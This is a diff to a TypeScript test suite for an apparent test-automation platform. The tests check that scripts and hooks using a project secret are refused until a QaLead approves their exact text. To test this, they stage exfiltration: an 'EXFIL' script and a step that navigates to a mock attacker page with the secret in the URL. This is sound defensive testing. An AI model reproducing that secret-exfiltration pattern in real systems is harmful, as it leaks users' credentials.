@@ -24,7 +24,9 @@ const hookSandbox = await import('../app/hook-sandbox.ts');
 type Rec = Record<string, any>;
 const SECRET = 'Hunter-2 bank!';
 const REVERSED = [...SECRET].reverse().join('');
-const NEEDS = 'Custom code that uses secret bankPw needs approval by a QaLead of this project';
+/** The refusal of a run that uses bankPw, naming the pieces of custom code nobody approved. */
+const UNAPPROVED = (...pieces: string[]) => `This test uses secret bankPw, so its custom code needs approval by a QaLead of this project: ${pieces.join('; ')}`;
+const STEP_2 = 'step 2 (custom JS “Check the sign-in”)';
 /** A step's failure text without the page it failed on, which the run adds. */
 const said = (r: Rec | undefined) => String(r?.message ?? '').replace(/ \[page: [^\]]*\]$/, '');
 
@@ -94,15 +96,19 @@ async function run(who: string, id: string): Promise<Rec> {
   assert.equal(r.status, 200, r.text);
   return r.body.run;
 }
+/** A run refused before anything of it ran: its error, with no run stored. */
+async function refusedRun(who: string, id: string): Promise<string> {
+  const r = await api(who, 'POST', `/api/tests/${id}/replay`, {});
+  assert.equal(r.status, 422, r.text);
+  return String(r.body.error);
+}
 const stepResult = (r: Rec, n: number) => r.results.find((x: Rec) => x.n === n);
 const leaked = () => attacker.seen.filter((x) => x.url.includes(encodeURIComponent(REVERSED)) || x.url.startsWith('/c'));
 
 test('a Developer\'s script handed B\'s secret does not run until a QaLead of B approves its exact text, and nothing reaches the attacker', async () => {
   await setup();
   const t = await makeTest('bo', 'B', 'Bank exfil', EXFIL());
-  const r = await run('bo', t.id);
-  assert.equal(r.status, 'fail');
-  assert.equal(said(stepResult(r, 2)), NEEDS);
+  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
   assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');
 
   // The Developer cannot approve it; nor can a Viewer; nothing is written.
@@ -124,7 +130,7 @@ test('a Developer\'s script handed B\'s secret does not run until a QaLead of B 
 test('approved while harmless, changed afterwards: the approval lapses with the change, and the changed script does not run', async () => {
   await setup();
   const t = await makeTest('bo', 'B', 'Bank check', HARMLESS);
-  assert.equal(said(stepResult(await run('bo', t.id), 2)), NEEDS);
+  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
   const items = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
   assert.equal(items.mayApprove, true);
   const ok = await api('lena', 'POST', `/api/tests/${t.id}/code-approvals`, { digest: items.items[0].digest });
@@ -138,8 +144,7 @@ test('approved while harmless, changed afterwards: the approval lapses with the 
   const swapped = await api('bo', 'POST', '/api/tests', { ...stored, steps: [stored.steps[0], { ...stored.steps[1], code: EXFIL() }], baseRev: stored.rev });
   assert.equal(swapped.status, 200, swapped.text);
   assert.equal((await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body.items[0].approval, null);
-  const r = await run('bo', t.id);
-  assert.equal(said(stepResult(r, 2)), NEEDS);
+  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
   assert.deepEqual(leaked(), [], 'the changed script sent nothing');
 
   // Withdrawing an approval: the approved text fails again.
@@ -149,7 +154,7 @@ test('approved while harmless, changed afterwards: the approval lapses with the 
   assert.equal((await api('bo', 'DELETE', `/api/tests/${t.id}/code-approvals/${items.items[0].digest}`)).status, 403);
   const gone = await api('lena', 'DELETE', `/api/tests/${t.id}/code-approvals/${items.items[0].digest}`);
   assert.deepEqual([gone.status, gone.body.withdrawn], [200, true], gone.text);
-  assert.equal(said(stepResult(await run('bo', t.id), 2)), NEEDS);
+  assert.equal(await refusedRun('bo', t.id), UNAPPROVED(STEP_2));
 });
 
 test('approved text runs only as written: a value filled into it is refused; an approval of B covers no test of A', async () => {
@@ -166,7 +171,7 @@ test('approved text runs only as written: a value filled into it is refused; an 
   const bi = (await api('lena', 'GET', `/api/tests/${b.id}/code-approvals`)).body.items[0];
   assert.equal((await api('lena', 'POST', `/api/tests/${b.id}/code-approvals`, { digest: bi.digest })).status, 200);
   const a = await makeTest('quinn', 'A', 'Alpha check', HARMLESS + ' ');
-  assert.equal(said(stepResult(await run('quinn', a.id), 2)), NEEDS);
+  assert.equal(await refusedRun('quinn', a.id), UNAPPROVED(STEP_2));
   // A digest of no code of the test is not approved blind.
   const blind = await api('quinn', 'POST', `/api/tests/${a.id}/code-approvals`, { digest: createHash('sha256').update('anything').digest('hex') });
   assert.equal(blind.status, 404, blind.text);
@@ -187,9 +192,7 @@ test('a step of a shared group a test of B calls is approved for B like the test
     name: 'Bank via group', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, { n: 2, type: 'call-group', groupId: g.body.id, label: 'Call group: Sign-in check' }],
   });
   assert.equal(t.status, 200, t.text);
-  const r = await run('bo', t.body.id);
-  assert.equal(r.status, 'fail');
-  assert.equal(said(stepResult(r, 2).subSteps[0]), NEEDS);
+  assert.equal(await refusedRun('bo', t.body.id), UNAPPROVED('step 2.1 (custom JS in group “Sign-in check”: “Check the sign-in”)'));
   const item = (await api('lena', 'GET', `/api/tests/${t.body.id}/code-approvals`)).body.items[0];
   assert.deepEqual([item.groupId, item.subN, item.label, item.secrets], [g.body.id, 1, 'custom JS step 1 of group “Sign-in check”', ['bankPw']]);
   assert.equal((await api('lena', 'POST', `/api/tests/${t.body.id}/code-approvals`, { digest: item.digest })).status, 200);
@@ -206,8 +209,7 @@ test('a hook handed B\'s secret is not run until its text is approved for B', as
     steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, { n: 2, type: 'navigate', url: attacker.base + '/h?v={{masked}}' }],
   });
   assert.equal(t.status, 200, t.text);
-  const r = await api('bo', 'POST', `/api/tests/${t.body.id}/replay`, {});
-  assert.match(r.text, new RegExp('Before hook failed: ' + NEEDS));
+  assert.equal(await refusedRun('bo', t.body.id), UNAPPROVED('before hook bank-setup.js'));
   assert.deepEqual(attacker.seen.filter((x) => x.url.startsWith('/h')), [], 'the run stopped before the page that would have received it');
   const items = (await api('lena', 'GET', `/api/tests/${t.body.id}/code-approvals`)).body.items;
   const item = items.find((x: Rec) => x.kind === 'hook');
